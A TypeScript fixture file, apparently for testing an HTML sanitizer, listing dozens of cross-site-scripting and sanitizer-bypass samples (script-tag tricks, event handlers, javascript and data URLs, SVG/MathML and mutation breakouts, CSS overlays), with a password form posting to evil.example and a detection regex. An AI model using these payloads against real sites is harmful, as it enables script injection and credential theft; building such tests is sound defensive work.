// Markup a service could be made to send, one sample per trick. Every sample that managed to run
// would set `window.__pwned` (frames reach it through `parent` and `top`), so a page can tell.
// Each sample also carries a visible word, so a surface that shows it can be seen to show it.

export interface HostileSample {
  /**
   * Tells the samples apart once the seven arrays are joined into one list. Nothing in the code
   * checks for a clash, so a new name has to be compared with those in the other arrays too.
   */
  name: string
  /**
   * A fragment, often malformed on purpose: an unclosed tag, a stray end tag or a missing quote
   * can be the trick itself, so tidying or balancing the markup changes what is tested. In the
   * sample with a submit button the visible word sits in a `value` attribute, not in the text.
   */
  html: string
}

/**
 * Holds no blank, quote or angle bracket, so the same text fits a script body, a quoted attribute,
 * an address and an unquoted `onerror=`. A blank would end the unquoted value early, and a double
 * quote would close the attributes around it.
 */
const RUN = 'window.__pwned=1'
/**
 * For code that runs in a document of its own, where `window` is the frame and a flag set there
 * alone would go unseen by the page. In an unframed page all three names mean the same window. It
 * too has no double quotes, because it is placed inside `srcdoc="..."` and `onload="..."`.
 */
const RUN_TOP = 'top.__pwned=1;parent.__pwned=1;window.__pwned=1'
/** The same call, written with HTML character references, as an attribute value would decode it. */
const RUN_ENTITIES = Array.from('javascript:' + RUN, (c) => `&#${c.charCodeAt(0)};`).join('')
/**
 * The same address in hexadecimal with the closing semicolons left out: `j` is code 106, giving
 * `&#x6a`, then `a` gives `&#x61`. The digits cannot run together, since each reference is
 * followed by the next `&` or by the closing quote.
 */
const RUN_HEX = Array.from('javascript:' + RUN, (c) => `&#x${c.charCodeAt(0).toString(16)}`).join('')
/**
 * Once encoded, the script tag can't be found by searching the markup for it; it appears only when
 * the data address is opened. `btoa` throws on characters above U+00FF, so the Chinese word has to
 * stay outside, in the sample around it.
 */
const RUN_BASE64 = btoa(`<script>${RUN_TOP}</script>`)
/**
 * The namespace is needed because an SVG data document is parsed as XML, where a bare `svg` root
 * would not be an SVG element. Encoding also hides the double quotes, which would otherwise end
 * the attribute that holds the address.
 */
const SVG_BASE64 = btoa(`<svg xmlns="http://www.w3.org/2000/svg" onload="${RUN_TOP}"/>`)

/**
 * Tag names ignore case and end at a blank, newline or slash, so these spellings still open a
 * script. In the split sample, deleting the inner script element once joins `scr` and `ipt` into a
 * new script tag, so a single pass of removal builds what it meant to remove. In the comment
 * sample, the comment is already closed before the script starts.
 */
const scripts: HostileSample[] = [
  { name: 'plain script', html: `<p>正文</p><script>${RUN}</script>` },
  { name: 'script in capitals', html: `<SCRIPT>${RUN}</SCRIPT>正文` },
  { name: 'script in mixed case with a type', html: `<ScRiPt type="text/javascript">${RUN}</sCrIpT>正文` },
  { name: 'script with a source', html: `<script src="data:text/javascript,${RUN}"></script>正文` },
  { name: 'script with a slash for a blank', html: `<script/x>${RUN}</script>正文` },
  { name: 'script with a newline in the tag', html: `<script\n>${RUN}</script\n>正文` },
  { name: 'script split around a stripped tag', html: `<scr<script>x</script>ipt>${RUN}</scr<script>x</script>ipt>正文` },
  { name: 'script never closed', html: `正文<script>${RUN}` },
  { name: 'script as a module', html: `<script type="module">${RUN}</script>正文` },
  { name: 'script inside a table', html: `<table><tr><td>正文</td><script>${RUN}</script></tr></table>` },
  { name: 'script inside a template', html: `<template><script>${RUN}</script></template>正文` },
  { name: 'script in a comment trick', html: `<!--><script>${RUN}</script>-->正文` },
  { name: 'script after a CDATA trick', html: `<![CDATA[><script>${RUN}</script>]]>正文` },
]

/**
 * These need no script element. Failed loads report their error later, not during parsing, so a
 * flag read straight after insertion can be too early. The mouseover sample needs a pointer over
 * it, hence its 40px height. In the entity sample `&#46;` is a dot and `&#61;` an equals sign,
 * which gives the same text as RUN.
 */
const events: HostileSample[] = [
  { name: 'img onerror', html: `<img src=x onerror="${RUN}">正文` },
  { name: 'img onerror without quotes', html: `<img src=x onerror=${RUN}>正文` },
  { name: 'img ONERROR in capitals', html: `<IMG SRC=x ONERROR="${RUN}">正文` },
  { name: 'img onerror after a slash', html: `<img/src=x/onerror="${RUN}">正文` },
  { name: 'img onerror with entities', html: `<img src=x onerror="window&#46;__pwned&#61;1">正文` },
  { name: 'body onload', html: `<body onload="${RUN}">正文</body>` },
  { name: 'div onmouseover', html: `<div onmouseover="${RUN}" style="height:40px">正文</div>` },
  { name: 'input autofocus onfocus', html: `<input autofocus onfocus="${RUN}">正文` },
  { name: 'details ontoggle', html: `<details open ontoggle="${RUN}"><summary>正文</summary></details>` },
  { name: 'video source onerror', html: `<video><source onerror="${RUN}"></video>正文` },
  { name: 'audio src onerror', html: `<audio src=x onerror="${RUN}"></audio>正文` },
  { name: 'marquee onstart', html: `<marquee onstart="${RUN}">正文</marquee>` },
  { name: 'animation end on a styled span', html: `<style>@keyframes k{from{opacity:0}to{opacity:1}}</style><span style="animation:k 1ms" onanimationend="${RUN}">正文</span>` },
  { name: 'img srcset onerror', html: `<img srcset="x 1x" onerror="${RUN}">正文` },
]

/**
 * Browsers skip leading blanks in an address, drop tabs and newlines inside it and ignore the case
 * of the scheme, so `java`, a tab and `script:` still make a javascript address. The anchors act
 * only when followed, so an unset flag after rendering proves nothing about them; the remaining
 * address has to be examined as well.
 */
const links: HostileSample[] = [
  { name: 'javascript link', html: `<a href="javascript:${RUN}">正文</a>` },
  { name: 'javascript link in capitals', html: `<a href="JAVASCRIPT:${RUN}">正文</a>` },
  { name: 'javascript link with leading blanks', html: `<a href="  \t javascript:${RUN}">正文</a>` },
  { name: 'javascript link with a tab inside the word', html: `<a href="java\tscript:${RUN}">正文</a>` },
  { name: 'javascript link with a newline inside the word', html: `<a href="java&#10;script:${RUN}">正文</a>` },
  { name: 'javascript link as decimal references', html: `<a href="${RUN_ENTITIES}">正文</a>` },
  { name: 'javascript link as hex references without semicolons', html: `<a href="${RUN_HEX}">正文</a>` },
  { name: 'javascript link with a named colon', html: `<a href="javascript&colon;${RUN}">正文</a>` },
  { name: 'vbscript link', html: `<a href="vbscript:msgbox(1)">正文</a>` },
  { name: 'data html link', html: `<a href="data:text/html;base64,${RUN_BASE64}">正文</a>` },
  { name: 'area javascript link', html: `<map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:${RUN}"></map>正文` },
  { name: 'javascript image source', html: `<img src="javascript:${RUN}">正文` },
  { name: 'button formaction', html: `<form><button formaction="javascript:${RUN}">正文</button></form>` },
  { name: 'data svg image', html: `<img src="data:image/svg+xml;base64,${SVG_BASE64}">正文` },
]

/**
 * Inside SVG and MathML the parser follows other rules: a `style` there is not raw text, so an
 * `img` within it becomes a real element. In the animate sample the link has no `href` of its own;
 * the address waits in `values`. The mglyph sample changes meaning when its parsed tree is written
 * out and parsed again.
 */
const foreign: HostileSample[] = [
  { name: 'svg onload', html: `<svg onload="${RUN}"></svg>正文` },
  { name: 'svg script', html: `<svg><script>${RUN}</script></svg>正文` },
  { name: 'svg script with an xlink source', html: `<svg><script xlink:href="data:,${RUN}"></script></svg>正文` },
  { name: 'svg animate setting a javascript href', html: `<svg><a><animate attributeName="href" values="javascript:${RUN}"/><text x="20" y="20">正文</text></a></svg>` },
  { name: 'svg use with a data document', html: `<svg><use href="data:image/svg+xml;base64,${SVG_BASE64}#x"/></svg>正文` },
  { name: 'svg foreignObject', html: `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>正文` },
  { name: 'svg style breakout', html: `<svg><style><img src=x onerror="${RUN}"></style></svg>正文` },
  { name: 'mathml link', html: `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">正文</maction></math>` },
  { name: 'mathml mglyph style breakout', html: `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math>正文` },
  { name: 'mathml href', html: `<math href="javascript:${RUN}"><mi>正文</mi></math>` },
]

/**
 * Content that brings its own document or acts on the whole page. The form posting away, the
 * refresh to another address and the policy override set no flag even when they work, so they must
 * be judged by what markup is left. In the base sample the trailing `//` would turn anything
 * appended into a JavaScript comment.
 */
const embedding: HostileSample[] = [
  { name: 'iframe with a script document', html: `<iframe srcdoc="<script>${RUN_TOP}</script>"></iframe>正文` },
  { name: 'iframe javascript source', html: `<iframe src="javascript:${RUN_TOP}"></iframe>正文` },
  { name: 'iframe data source', html: `<iframe src="data:text/html;base64,${RUN_BASE64}"></iframe>正文` },
  { name: 'frameset', html: `<frameset><frame src="javascript:${RUN_TOP}"></frameset>正文` },
  { name: 'object data', html: `<object data="javascript:${RUN_TOP}"></object>正文` },
  { name: 'object with an html document', html: `<object type="text/html" data="data:text/html;base64,${RUN_BASE64}"></object>正文` },
  { name: 'embed source', html: `<embed src="data:text/html;base64,${RUN_BASE64}">正文` },
  { name: 'form posting away', html: `<form action="https://evil.example/steal" method="post"><input name="password" placeholder="请输入密码"><button>正文</button></form>` },
  { name: 'form with a javascript action', html: `<form action="javascript:${RUN}"><input type="submit" value="正文"></form>` },
  { name: 'meta refresh to javascript', html: `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">正文` },
  { name: 'meta refresh away', html: `<meta http-equiv="refresh" content="0;url=https://evil.example/">正文` },
  { name: 'meta policy override', html: `<meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'">正文` },
  { name: 'base address', html: `<base href="javascript:${RUN}//"><a href="x">正文</a>` },
  { name: 'link stylesheet', html: `<link rel="stylesheet" href="javascript:${RUN}">正文` },
  { name: 'link import', html: `<link rel="import" href="data:text/html;base64,${RUN_BASE64}">正文` },
]

/**
 * Mostly harm by layout, which the flag can't show; position and size have to be measured. CSS
 * reads `\70 ` as `p`, swallowing the blank, so `\70 osition` is `position`. The backslashes are
 * doubled because a template literal rejects `\70` as an octal escape.
 */
const styles: HostileSample[] = [
  { name: 'notice over the whole screen', html: `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#c00">正文</div>` },
  { name: 'notice over the screen in capitals', html: `<div style="POSITION:FIXED;INSET:0;Z-INDEX:99999;background:red">正文</div>` },
  { name: 'absolute notice over the back arrow', html: `<div style="position:absolute;top:-200px;left:0;width:400px;height:300px;background:red">正文</div>` },
  { name: 'pulled up with a transform', html: `<div style="transform:translate(0,-400px);height:300px;background:red">正文</div>` },
  { name: 'pulled up with a negative margin', html: `<div style="margin-top:-400px;height:400px;background:red">正文</div>` },
  { name: 'wider than the screen', html: `<div style="width:300vw;height:50px;background:red">正文</div>` },
  { name: 'sticky notice', html: `<div style="position:sticky;top:0;z-index:9999;height:100vh;background:red">正文</div>` },
  { name: 'style sheet covering the page', html: `<style>body,*{display:none!important}</style>正文` },
  { name: 'style sheet tricked through a title attribute', html: `<p title="</p><style>*{display:none}</style>">正文</p>` },
  { name: 'css expression', html: `<div style="width:expression(${RUN})">正文</div>` },
  { name: 'css javascript url', html: `<div style="background-image:url(javascript:${RUN})">正文</div>` },
  { name: 'css escaped javascript url', html: `<div style="background:url(&quot;java\\73 cript:${RUN}&quot;)">正文</div>` },
  { name: 'placing behind a comment', html: `<div style="position/**/:fixed;top:0;left:0;right:0;height:100vh;background:red">正文</div>` },
  { name: 'placing with an escaped name', html: `<div style="\\70 osition:fixed;\\7a -index:9999;height:400px;background:red">正文</div>` },
  { name: 'css binding', html: `<div style="-moz-binding:url(https://evil.example/x.xml#x);behavior:url(x.htc)">正文</div>` },
]

/**
 * The meaning depends on who parses: with scripting on, `noscript` holds raw text that ends at the
 * first closing tag, even one inside a title, and the `img` comes alive; with scripting off it
 * stays attribute text. The backtick sample is joined from plain strings because its backticks
 * would end a template literal. The null sample turns into a script tag if something drops the
 * null characters.
 */
const mutation: HostileSample[] = [
  { name: 'noscript title breakout', html: `<noscript><p title="</noscript><img src=x onerror=${RUN}>">正文</p></noscript>` },
  { name: 'textarea title breakout', html: `<textarea><p title="</textarea><img src=x onerror=${RUN}>">正文</p></textarea>` },
  { name: 'noembed breakout', html: `<noembed><p title="</noembed><img src=x onerror=${RUN}>">正文</p></noembed>` },
  { name: 'xmp breakout', html: `<xmp><p title="</xmp><img src=x onerror=${RUN}>">正文</p></xmp>` },
  { name: 'form inside a form', html: `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror="${RUN}">正文` },
  { name: 'svg inside a paragraph closing early', html: `<svg></p><style><a id="</style><img src=x onerror=${RUN}>">正文` },
  { name: 'backtick attribute', html: '<img src=`x` onerror=`' + RUN + '`>正文' },
  { name: 'null byte in the tag name', html: `<scr\u0000ipt>${RUN}</scr\u0000ipt>正文` },
]

/** Every sample, in the order above; names are unique. */
export const HOSTILE_HTML: HostileSample[] = [...scripts, ...events, ...links, ...foreign, ...embedding, ...styles, ...mutation]

/** Attributes that name an address a tap, a load or a frame would go to. */
export const ADDRESS_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'data', 'xlink:href', 'srcdoc', 'background', 'poster', 'codebase', 'cite']

/** An address that would run something or show a document of its own. */
export const SCRIPT_ADDRESS = /^\s*(javascript|vbscript|data:(?!image\/(png|jpeg|gif|webp)[;,]))/i
